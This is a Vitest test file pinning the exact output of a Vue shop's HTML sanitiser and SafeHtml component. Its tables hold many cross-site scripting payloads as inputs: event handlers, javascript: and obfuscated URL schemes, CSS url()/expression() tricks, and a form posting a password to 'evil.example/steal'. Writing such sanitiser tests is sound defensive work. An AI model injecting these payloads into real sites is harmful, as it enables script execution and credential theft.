/*
 * Pins the sanitiser's exact output, string for string, so a change in what is kept, dropped or
 * rewritten shows up here. The first table mixes ordinary shop markup with forbidden pieces, and
 * the second takes the forbidden forms one by one. The last block mounts the component to show
 * that its drawn markup has gone through the same cleaning.
 */
import { describe, expect, it } from 'vitest'
import { flushPromises, mount } from '@vue/test-utils'
import SafeHtml from './SafeHtml.vue'
import { sanitizeHtml } from './sanitize'

describe('sanitizeHtml', () => {
  // Some rows also fix how kept markup is rewritten: an image without `alt` gains an empty one,
  // and kept style declarations are joined with '; '. Removed form controls leave their text
  // behind, while a script or style element goes with its content. An address is judged after
  // decoding, so a tab entity inside 'JaVa&#x09;Script:' does not hide the scheme, whereas the
  // colon in '/p/1?x=a:b' comes after a slash and names none. In CSS, '\75' is an escaped 'u', so
  // that row is a url() in disguise.
  it.each([
    ['<p>实木餐桌</p><script>alert(1)</script>', '<p>实木餐桌</p>'],
    ['<img src="x.png" onerror="alert(1)">', '<img src="x.png" alt="">'],
    ['<img src="x.png" alt="三人位沙发">', '<img src="x.png" alt="三人位沙发">'],
    ['<a href="javascript:alert(1)">看看</a>', '<a>看看</a>'],
    ['<a href="https://shop.example/p/1">详情</a>', '<a href="https://shop.example/p/1">详情</a>'],
    ['<iframe src="https://evil.example"></iframe>正文', '正文'],
    ['<span style="background:url(javascript:x)">红</span>', '<span>红</span>'],
    ['<b>北欧</b>风格', '<b>北欧</b>风格'],
    ['<img style="max-width:100%;height:auto" src="a.png">', '<img style="max-width:100%; height:auto" src="a.png" alt="">'],
    ['<p style="color:red;background-image:url(https://t.example/p.gif)">红</p>', '<p style="color:red">红</p>'],
    ['<p style="width:expression(alert(1))">宽</p>', '<p>宽</p>'],
    ['<p style="background:\\75rl(x)">转义</p>', '<p>转义</p>'],
    ['<form action="https://evil.example/steal"><input name="pwd"><select><option>1</option></select><textarea>备注</textarea><button>提交</button></form>', '<option>1</option>备注提交'],
    ['<div><style>p{display:none}</style>正文</div>', '<div>正文</div>'],
    ['<p data-track="u10001" data-src="x.png">文</p>', '<p>文</p>'],
    ['<a href="vbscript:msgbox(1)">看看</a>', '<a>看看</a>'],
    ['<a href="data:text/html,%3Cscript%3Ealert(1)%3C/script%3E">看看</a>', '<a>看看</a>'],
    ['<a href="file:///etc/passwd">看看</a>', '<a>看看</a>'],
    ['<a href=" JaVa&#x09;Script:alert(1)">看看</a>', '<a>看看</a>'],
    ['<a href="/p/1?x=a:b">相对</a><a href="tel:4008001234">电话</a>', '<a href="/p/1?x=a:b">相对</a><a href="tel:4008001234">电话</a>'],
  ])('%s', (input, output) => {
    expect(sanitizeHtml(input)).toBe(output)
  })

  // Everything that could run, fetch or send: each form alone beside a kept text, so a form that
  // slips through shows in the output.
  it.each([
    // tags
    ['<script>x()</script>', ''],
    ['<iframe src="https://t.example/"></iframe>', ''],
    ['<frameset><frame src="https://t.example/"></frameset>', ''],
    ['<object data="https://t.example/x.swf"></object>', ''],
    ['<embed src="https://t.example/x.swf">', ''],
    ['<link rel="stylesheet" href="https://t.example/a.css">', ''],
    ['<meta http-equiv="refresh" content="0;url=https://t.example/">', ''],
    ['<base href="https://t.example/">', ''],
    ['<style>@import "https://t.example/a.css"</style>', ''],
    ['<form action="https://t.example/"></form>', ''],
    ['<input value="1">', ''],
    ['<button>提交</button>', '提交'],
    // attributes
    ['<img src="a.png" onload="x()">', '<img src="a.png" alt="">'],
    ['<p onclick="x()">文</p>', '<p>文</p>'],
    ['<svg><a href="javascript:x()"><text>文</text></a></svg>', '<svg><a><text>文</text></a></svg>'],
    ['<img src="javascript:x()">', '<img alt="">'],
    ['<a href="data:text/html,x">文</a>', '<a>文</a>'],
    ['<p data-u="10001">文</p>', '<p>文</p>'],
    // style declarations that fetch or run
    ['<p style="color:red;background:url(https://t.example/p.gif)">文</p>', '<p style="color:red">文</p>'],
    ['<p style="color:red;background-image:image-set(\'https://t.example/p.png\' 1x)">文</p>', '<p style="color:red">文</p>'],
    ['<p style="color:red;background-image:-webkit-image-set(\'https://t.example/p.png\' 1x)">文</p>', '<p style="color:red">文</p>'],
    ['<p style="color:red;width:expression(x())">文</p>', '<p style="color:red">文</p>'],
    ['<p style="color:red;behavior:url(x.htc)">文</p>', '<p style="color:red">文</p>'],
    ['<p style="color:red;-moz-binding:url(x.xml#x)">文</p>', '<p style="color:red">文</p>'],
    ['<p style="color:red;background:\\75 rl(x)">文</p>', '<p style="color:red">文</p>'],
    ['<p style="color:red;background:javascript:x()">文</p>', '<p style="color:red">文</p>'],
  ])('removes %s', (input, output) => {
    // The kept text in front must come through unchanged, so an empty result cannot pass by wiping
    // everything. The style rows keep 'color:red' for the same reason: only the bad declaration
    // may go, not the whole attribute.
    expect(sanitizeHtml(`<b>留</b>${input}`)).toBe(`<b>留</b>${output}`)
  })

  it('treats a missing or non-text value as empty', () => {
    expect(sanitizeHtml(undefined)).toBe('')
    // A number is not turned into its text: 12 gives '' rather than '12'.
    expect(sanitizeHtml(12)).toBe('')
  })

})

describe('SafeHtml', () => {
  it('draws the markup without anything that runs', async () => {
    // The attributes are unquoted here, a form HTML allows, so the parser rather than a pattern
    // for quotes has to find them.
    const wrapper = mount(SafeHtml, { props: { html: '<em>轻奢</em><img src=a onerror=boom()><script>boom()</script>' } })
    // the sanitiser's code loads with the first text that holds markup
    await flushPromises()
    expect(wrapper.html()).toContain('<em>轻奢</em>')
    expect(wrapper.find('script').exists()).toBe(false)
    // attributes() throws when no image is found, so this also shows that the image itself stays
    // and only its handler goes.
    expect(wrapper.find('img').attributes('onerror')).toBeUndefined()
  })
})
